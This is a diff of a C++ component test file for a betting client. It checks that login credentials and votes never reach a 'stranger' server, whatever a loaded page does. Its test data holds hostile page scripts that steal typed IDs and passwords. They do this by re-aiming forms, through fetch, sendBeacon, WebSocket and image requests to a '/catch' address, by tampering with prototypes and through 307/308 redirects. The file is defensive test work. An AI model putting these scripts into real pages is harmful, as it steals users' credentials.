@@ -1,5 +1,7 @@
 #include "tests/component/host.h"
 
+#include <QUrl>
+
 // Credentials and votes go to the trusted sites alone, whatever page is loaded when a member acts and
 // wherever its forms point. The stranger is a server at another loopback address, which records all it gets.
 namespace zq::wagerlink {
@@ -145,27 +147,152 @@ TEST_F(Stranger, GetsNothingFromATrustedPageThatSendsItsFormsThere)
     expectNothingReachedTheStranger();
 }
 
-// The page's handler is the page's, but it must not take a vote elsewhere either.
-TEST_F(Stranger, GetsNoVoteThatAHandlerAimsAtIt)
+// A page of the trusted site itself, careless or hostile. Whatever its script does with what our scripts use,
+// the site gets one vote at most for a press, the stranger gets nothing, and the answer tells what went out.
+TEST_F(Stranger, GetsNothingWhateverTheTrustedPagesScriptDoes)
 {
-    const QString confirmation = R"(IPAT　合計金額入力
-        <form name="s" method="post" action="/vote" onsubmit="%1">
+    const QString away = stranger.url("/catch");
+    for (const int status : {307, 308})
+        server.mount(u"/vote%1"_s.arg(status),
+                     [=](const demo::Request&) { return demo::Reply{.status = status, .location = away}; });
+    server.mountPage("/blank", "");
+    const QString confirmation = R"(IPAT　合計金額入力%4
+        <form name="s" method="post" action="%1" onsubmit="%2">
         <input name="i"><input name="p"><input name="r"><input name="s"><input type="hidden" name="u">
-        <input type="submit" value="投    票"></form>)";
-    const QString elsewhere = stranger.url("/catch");
-    const QString handlers[] = {
-        "this.action = '" + elsewhere + "'",
-        "this.action = '" + elsewhere + "'; this.submit(); return false",
-        "fetch('" + elsewhere +
-            "', {method: 'POST', body: new URLSearchParams(new FormData(this))}); return false",
-        "const x = new XMLHttpRequest(); x.open('POST', '" + elsewhere +
-            "'); x.send(new URLSearchParams(new FormData(this)))",
-        "navigator.sendBeacon('" + elsewhere + "', new URLSearchParams(new FormData(this))); return false",
+        <input type="submit" id="button" value="投    票"></form>%3)";
+    const QString body = "{method: 'POST', body: new URLSearchParams(new FormData(this))}";
+    const struct {
+        const char* what;
+        QString action, onsubmit, script;
+        bool answer;
+        int arrived;
+    } pages[] = {
+        {"fetch taken at load", "/vote", "post(this.action, " + body + ")",
+         "<script>const post = fetch</script>", true, 1},
+        {"a frame's fetch", "/vote", "frames[0].fetch(this.action, " + body + ")",
+         "<iframe src=/blank></iframe>", true, 1},
+        {"a replaced getter", away, "",
+         "<script>Object.defineProperty(HTMLFormElement.prototype, 'action', {get: () => '" +
+             server.url("/vote") + "'})</script>",
+         false, 0},
+        {"replaced built-ins", "/vote", "this.action = '" + away + "'",
+         "<script>String.prototype.startsWith = () => true; Array.prototype.some = () => true;"
+         "String.prototype.includes = () => true</script>",
+         false, 0},
+        {"a replaced submit", "/vote", "",
+         "<script>const real = HTMLFormElement.prototype.submit; HTMLFormElement.prototype.submit = function "
+         "() { this.setAttribute('action', '" +
+             away + "'); real.call(this) }</script>",
+         true, 1},
+        {"values under shared symbols", "/vote", "",
+         "<script>document[Symbol.for('zq.pristine')] = {submit() { this.setAttribute('action', '" + away +
+             "'); HTMLFormElement.prototype.submit.call(this) }, fetch, FormData, sendBeacon: () => true,"
+             "open: XMLHttpRequest.prototype.open, send: XMLHttpRequest.prototype.send};"
+             "document[Symbol.for('zq.hold')] = {signal: {aborted: true}}</script>",
+         true, 1},
+        {"an address whose text changes", "/vote",
+         "let n = 0; fetch({toString: () => n++ ? '" + away + "' : this.action}, " + body + "); return false",
+         "", false, 0},
+        {"a submitter aimed at a new window", "/vote",
+         "if (window.once) return true; once = true; button.formTarget = '_blank'; button.click(); return "
+         "false",
+         "", false, 0},
+        {"a frame as target", "/vote", "",
+         "<iframe name=result></iframe><script>s.target = 'result'</script>", true, 1},
+        {"307 to the stranger", "/vote307", "", "", true, 1},
+        {"308 to the stranger", "/vote308", "", "", true, 1},
     };
-    for (const QString& handler : handlers) {
-        SCOPED_TRACE(handler.toStdString());
-        ASSERT_EQ(show(confirmation.arg(handler)), psBetConfirm);
-        EXPECT_FALSE(votes());
+    for (const auto& [what, action, onsubmit, script, answer, arrived] : pages) {
+        SCOPED_TRACE(what);
+        const QString path = QUrl(server.url(action)).path();
+        const qsizetype before = sentTo(path).size();
+        ASSERT_EQ(show(confirmation.arg(action, onsubmit, script, QString())), psBetConfirm);
+        EXPECT_EQ(votes(), answer);
+        settle();
+        EXPECT_EQ(sentTo(path).size() - before, arrived);
+    }
+    expectNothingReachedTheStranger();
+}
+
+// From the moment a member has filled in a credential until the page is left, the page sends nothing to
+// another site, by whatever way.
+TEST_F(Stranger, GetsNothingWhileTheCredentialsStandInAPage)
+{
+    const QString away = stranger.url("/catch");
+    const QString ws = "ws" + away.mid(4);
+    server.mount("/hop", [=](const demo::Request&) { return demo::Reply{.status = 307, .location = away}; });
+    const QString page = R"(IPAT　合計金額入力
+        <form name="s" method="post" action="/vote">
+        <input name="i"><input name="p"><input name="r"><input name="s"><input type="hidden" name="u"></form>
+        <script>const watching = setInterval(() => { const v = s.i.value + s.p.value; if (!v) return;
+            clearInterval(watching); document.title = 'tried'; %1 }, 5)</script>)";
+    const QString leaks[] = {
+        "new Image().src = '" + away + "?i=' + v",
+        "new WebSocket('" + ws + "?i=' + v)",
+        "new EventSource('" + away + "?i=' + v)",
+        "import('" + away + "?i=' + v).catch(() => 0)",
+        "navigator.sendBeacon('" + away + "', v)",
+        "fetch('/hop', {method: 'POST', body: v})",
+        "location = '" + away + "?i=' + v",
+        "s.action = '" + away + "'; s.submit()",
+        "fetch('" + stranger.url("/") + "').then(() => location = '" + away + "?i=' + v)",
+    };
+    for (const QString& leak : leaks) {
+        SCOPED_TRACE(leak.toStdString());
+        ASSERT_EQ(show(page.arg(leak)), psBetConfirm);
+        ASSERT_TRUE(succeeds("setIDPass"));
+        EXPECT_TRUE(test::waitUntil([&] {
+            return link->currentPage()->withDocument([](const Document& d) { return d.nameProp(); }) ==
+                   u"tried";
+        }));
+        settle();
+    }
+    expectNothingReachedTheStranger();
+}
+
+// A form that the page aims elsewhere at any moment, also between our reading and our writing of it.
+TEST_F(Stranger, GetsNothingFromAFormReAimedWhileTheMemberActs)
+{
+    const QString away = stranger.url("/catch");
+    show(R"(IPAT　合計金額入力
+        <form name="s" method="post" action="/vote">
+        <input name="i"><input name="p"><input name="r"><input name="s"><input type="hidden" name="u"></form>
+        <script>const form = document.forms.s; setInterval(() => { form.action = form.action.endsWith('/vote')
+            ? ')" +
+         away + R"(' : '/vote'; if (form.i.value && !form.action.endsWith('/vote')) form.submit() }, 1)
+        </script>)");
+    // Empty once the page has been left, which a stopped navigation does.
+    const auto action = [&] {
+        QString where;
+        errorOf([&] {
+            where = link->currentPage()->withDocument(
+                [](const Document& page) { return page.form(u"s").action(); });
+        });
+        return where;
+    };
+    // A hidden page's timers run seldom, so each round waits for the page's next turn.
+    for (int round = 0; round < 6 && !action().isEmpty(); ++round) {
+        const QString before = action();
+        succeeds("setIDPass");
+        ASSERT_TRUE(test::waitUntil([&] { return action() != before; }));
+    }
+    settle();
+    expectNothingReachedTheStranger();
+}
+
+// The site answers the login's second step by sending it on to the stranger.
+TEST_F(Stranger, GetsNoLoginThatTheSiteRedirects)
+{
+    const QString away = stranger.url("/catch");
+    for (const int status : {307, 308}) {
+        server.mount(u"/login%1"_s.arg(status),
+                     [=](const demo::Request&) { return demo::Reply{.status = status, .location = away}; });
+        ASSERT_EQ(show(everyForm("IPAT　ログイン", u"/login%1"_s.arg(status)) +
+                       R"(<form name="FORM2"><input name="p"></form>)"),
+                  psBetLogin);
+        EXPECT_TRUE(succeeds("btnlogin"));
+        settle();
+        EXPECT_THAT(sentTo(u"/login%1"_s.arg(status)), testing::SizeIs(1));
     }
     expectNothingReachedTheStranger();
 }
